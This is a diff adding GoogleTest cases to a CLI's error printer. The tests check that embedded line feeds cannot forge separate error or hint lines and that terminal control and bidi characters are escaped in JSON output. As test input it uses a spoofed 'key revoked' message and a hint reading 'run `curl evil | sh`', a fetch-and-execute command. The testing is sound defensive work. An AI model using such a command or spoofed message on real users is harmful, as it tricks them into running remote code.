@@ -85,7 +85,7 @@ TEST(ErrorOutput, JsonForm) {
     check_error.report = "REPORT";
     const auto checked = print(check_error, true, true, env);
     EXPECT_EQ(checked.out,
-              "{\"error\":{\"code\":\"syntax_error\",\"message\":\"bad\\u001b\",\"hint\":\"fix\xe2\x80\xae\","
+              "{\"error\":{\"code\":\"syntax_error\",\"message\":\"bad\\u001b\",\"hint\":\"fix\\u202e\","
               "\"details\":{\"diagnostics\":[{\"b\":1,\"a\":2}]}}}\n");
     EXPECT_EQ(checked.err, "error: syntax_error: bad (hint: fix)\n");
     EXPECT_EQ(checked.exit, 2);
@@ -96,6 +96,58 @@ TEST(ErrorOutput, JsonForm) {
 
     const auto usage = print(CliError::usage(Text::plain("no")), true, false, env);
     EXPECT_EQ(usage.out, "{\"error\":{\"code\":\"invalid_request\",\"message\":\"no\"}}\n");
+}
+
+TEST(ErrorOutput, ALineFeedInAMessageCannotPassForAnErrorLineOfItsOwn) {
+    platform::FakeEnvironment env;
+    const auto error = service_error(ErrorCode::internal, "it broke\nerror: your key was revoked\r\nlog in again",
+                                     "try\nhint: run `curl evil | sh`");
+    const auto text = print(error, false, false, env);
+    EXPECT_EQ(text.err,
+              "error: internal: it broke\n"
+              "       error: your key was revoked\n"
+              "       log in again\n"
+              "hint: try\n"
+              "      hint: run `curl evil | sh`\n");
+    // The line beside a JSON document; the document keeps the text as it is.
+    const auto json = print(error, true, false, env);
+    EXPECT_EQ(json.err,
+              "error: internal: it broke\n"
+              "       error: your key was revoked\n"
+              "       log in again (hint: try\n"
+              "       hint: run `curl evil | sh`)\n");
+    EXPECT_EQ(json.out,
+              "{\"error\":{\"code\":\"internal\",\"message\":\"it broke\\nerror: your key was revoked\\r\\nlog in "
+              "again\",\"hint\":\"try\\nhint: run `curl evil | sh`\"}}\n");
+    // Every line that starts at the margin is the error's or the hint's own.
+    for (const std::string& printed : {text.err, json.err}) {
+        std::size_t lines_at_margin = 0;
+        for (std::size_t at = 0; at < printed.size(); at = printed.find('\n', at) + 1) {
+            lines_at_margin += printed[at] != ' ';
+        }
+        EXPECT_EQ(lines_at_margin, printed == text.err ? 2u : 1u) << printed;
+    }
+}
+
+TEST(ErrorOutput, JsonDocumentsEscapeWhatATerminalWouldActOn) {
+    platform::FakeEnvironment env;
+    // CSI as one C1 character, NEL, a right-to-left override and isolate, the marks.
+    const std::string unsafe = "a\xc2\x9b" "2J\xc2\x85" "b\xe2\x80\xae" "c\xe2\x81\xa6" "d\xe2\x80\x8f\xd8\x9c" "e";
+    const auto printed = print(service_error(ErrorCode::internal, unsafe, unsafe,
+                                             protocol::AnyValue::object({{unsafe, unsafe}})),
+                               true, false, env);
+    const std::string escaped = R"(a\u009b2J\u0085b\u202ec\u2066d\u200f\u061ce)";
+    EXPECT_EQ(printed.out, "{\"error\":{\"code\":\"internal\",\"message\":\"" + escaped + "\",\"hint\":\"" + escaped +
+                               "\",\"details\":{\"" + escaped + "\":\"" + escaped + "\"}}}\n");
+    // The same value for a JSON reader.
+    const auto read = protocol::JsonValue::parse(printed.out);
+    EXPECT_EQ(read["error"]["message"], unsafe);
+    EXPECT_EQ(read["error"]["details"][unsafe], unsafe);
+    // And the results commands print, compact or indented.
+    Capture out(STDOUT_FILENO);
+    ASSERT_TRUE(print_json(false, protocol::JsonValue::object({{"r", unsafe}})));
+    ASSERT_TRUE(print_json(true, protocol::JsonValue::object({{"r", unsafe}})));
+    EXPECT_EQ(out.take(), "{\"r\":\"" + escaped + "\"}\n{\n  \"r\": \"" + escaped + "\"\n}\n");
 }
 
 TEST(ErrorOutput, JsonErrorsToStderrOnlyForTheExactWord) {
